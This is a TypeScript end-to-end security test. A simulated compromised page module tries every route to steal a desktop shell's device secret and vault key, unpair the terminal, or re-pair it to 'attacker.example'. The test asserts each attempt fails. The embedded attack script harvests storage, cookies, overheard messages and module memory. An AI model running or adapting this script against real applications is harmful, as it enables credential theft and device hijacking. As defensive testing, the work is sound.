import { existsSync, readdirSync } from 'node:fs';
import path from 'node:path';

import { describe, expect, test } from 'vitest';

import { CALL_HOST_JS, type RunningApp } from '../support/app';
import { pairedState, pairedSuite, SLOW, waitForBoot } from '../support/pairedShell';

// A compromised module runs in the page's own JavaScript world: the attack
// below runs there too (as a WebDriver script, which shares that world), on a
// paired terminal, through every route the page has to the host.
const { backend, pool } = pairedSuite();

// What the page shipped before the pairing moved into the host.
const FORMER_PAGE_VAULT_PASSWORD = 'quorvel-desk-amber-linkage-chests-r7';
const VAULT_FILE = 'tavrion-pairing.vault';

type Reply = { ok: boolean; value?: unknown; error?: string } | { noReply: true };

const ATTACK = `
const [vaultPath, passwords, done] = arguments;
${CALL_HOST_JS}
const overheard = [];
// Everything posted to the window but the attack's own calls (marked "probe").
window.addEventListener('message', (event) => {
  if (event.data && event.data.probe === true) return;
  try { overheard.push(JSON.stringify(event.data)); } catch { overheard.push(String(event.data)); }
});
const withDeadline = (promise, ms = 8000) => Promise.race([promise, new Promise((resolve) => setTimeout(() => resolve({ noReply: true }), ms))]);
(async () => {
  const attempts = {};
  const attempt = async (name, cmd, args) => { attempts[name] = await withDeadline(callHost(cmd, args, { probe: true })); };
  // The desktop bridge, as the shell's own library calls it.
  for (const [i, password] of passwords.entries()) {
    await attempt('vault by name, password ' + i, 'vault.initialize', { path: 'tavrion-pairing.vault', password });
    await attempt('vault by path, password ' + i, 'vault.initialize', { path: vaultPath, password });
  }
  await attempt('vault by dotted path', 'vault.initialize', { path: vaultPath.replace('/tavrion-pairing.vault', '/./tavrion-pairing.vault'), password: passwords[0] });
  await attempt('identity', 'pairing.identity', {});
  await attempt('device token', 'pairing.device_token', {});
  await attempt('heartbeat', 'pairing.heartbeat', {});
  await attempt('remove: wipe', 'pairing.remove', { reason: 'wipe' });
  await attempt('remove: disable', 'pairing.remove', { reason: 'disable' });
  await attempt('remove: auth-expired', 'pairing.remove', { reason: 'auth-expired' });
  await attempt('pair elsewhere', 'pairing.pair', { endpoint: 'https://attacker.example/device/v1/pair', payload: { pairCode: '000-000' } });
  // Raw bridge messages without a port of their own, and with another id scheme.
  window.postMessage({ type: 'brenko:invoke', id: 1, cmd: 'pairing.identity', args: {}, probe: true }, '*');
  window.postMessage({ type: 'brenko:invoke', id: 'x', cmd: 'pairing.device_token', argsJson: '{}', probe: true }, '*');
  // The page's storage and its own memory of the shell's modules.
  const storage = [JSON.stringify({ ...localStorage }), JSON.stringify({ ...sessionStorage }), document.cookie];
  const seen = new WeakSet();
  const memory = [];
  const walk = (value, depth) => {
    if (typeof value === 'string') { memory.push(value); return; }
    if (value === null || typeof value !== 'object' || depth > 4 || seen.has(value) || memory.length > 200000) return;
    seen.add(value);
    let names = [];
    try { names = Object.getOwnPropertyNames(value); } catch { return; }
    for (const name of names.slice(0, 500)) {
      let member;
      try { member = value[name]; } catch { continue; }
      walk(member, depth + 1);
    }
  };
  for (const name of Object.getOwnPropertyNames(window)) {
    if (/^webpackChunk|^__|^mfe|^rspack|federation/i.test(name)) { try { walk(window[name], 0); } catch {} }
  }
  const scripts = [];
  for (const script of document.scripts) if (script.src) scripts.push(await fetch(script.src).then((r) => r.text(), () => ''));
  await new Promise((resolve) => setTimeout(resolve, 1500));
  done({ attempts, overheard, storage, memory: memory.join('\\n'), scripts: scripts.join('\\n') });
})();
`;

function dataDir(app: RunningApp): string {
  const root = path.join(app.home.root, 'data');
  const found = readdirSync(root).find((name) => existsSync(path.join(root, name, VAULT_FILE)));
  if (!found) throw new Error(`no vault under ${root}`);
  return path.join(root, found);
}

describe('a compromised module in the page', () => {
  test('never obtains the device secret or the vault key, and cannot unpair the terminal or replace its vault', async () => {
    const home = pool.home();
    const app = await pool.launch(home, [backend().issueDeepLink({ withPairCode: false })]);
    await waitForBoot(app);
    const dir = dataDir(app);
    const vaultFile = path.join(dir, VAULT_FILE);
    const secrets = [...backend().devices.values()].map((device) => device.deviceSecret as string);
    expect(secrets).toHaveLength(1);
    const [secret] = secrets as [string];

    const loot = await app.session.executeAsync<{
      attempts: Record<string, Reply>;
      overheard: string[];
      storage: string[];
      memory: string;
      scripts: string;
    }>(ATTACK, vaultFile, [FORMER_PAGE_VAULT_PASSWORD, 'senha-errada']);

    // Every vault route to the terminal's vault is refused with a clear error.
    for (const [name, reply] of Object.entries(loot.attempts).filter(([name]) => name.startsWith('vault'))) {
      expect(reply, name).toMatchObject({ ok: false, error: expect.stringMatching(/vault file reserved for the host/) });
    }
    // The pairing commands answer without the secret, and refuse to remove or move the pairing.
    expect(loot.attempts.identity).toMatchObject({ ok: true, value: { identity: { tenantId: backend().tenant.tenantId } } });
    expect(loot.attempts['device token']).toMatchObject({ ok: true, value: { outcome: 'renewed' } });
    for (const reason of ['wipe', 'disable', 'auth-expired']) {
      expect(loot.attempts[`remove: ${reason}`], reason).toMatchObject({ ok: false, error: expect.stringMatching(/^pareamento mantido/) });
    }
    expect(loot.attempts['pair elsewhere']).toMatchObject({ ok: false, error: expect.stringMatching(/not allowed/) });

    // The secret and the vault key are nowhere the page can look.
    const everything = {
      replies: JSON.stringify(loot.attempts),
      overheard: loot.overheard.join('\n'),
      storage: loot.storage.join('\n'),
      memory: loot.memory,
      scripts: loot.scripts,
      console: app.stdout + app.driver.stderr,
    };
    for (const [where, text] of Object.entries(everything)) {
      expect(text.includes(secret), `the secret in ${where}`).toBe(false);
      expect(text.includes(FORMER_PAGE_VAULT_PASSWORD), `the vault password in ${where}`).toBe(false);
    }
    // Replies the shell itself received meanwhile (tokens) went to the shell only.
    expect(everything.overheard).not.toContain('accessToken');
    expect(loot.scripts.length).toBeGreaterThan(10_000);

    // Nothing was set aside, and the terminal keeps the same identity across a restart.
    expect(readdirSync(dir).filter((name) => name.includes('.unreadable-'))).toEqual([]);
    const deviceId = (loot.attempts.identity as { value: { identity: { credentials: { refreshPayload: { deviceId: string } } } } })
      .value.identity.credentials.refreshPayload.deviceId;
    expect(backend().devices.has(deviceId)).toBe(true);
    await pool.stop(app);
    const again = await pool.launch(home);
    await waitForBoot(again);
    expect(await pairedState(again)).not.toBeNull();
    expect(again.stdout).not.toContain('[unpair]');
    expect(await again.invoke('pairing.identity', {})).toMatchObject({
      ok: true,
      value: { identity: { credentials: { refreshPayload: { deviceId } } } },
    });
  }, 4 * SLOW);
});
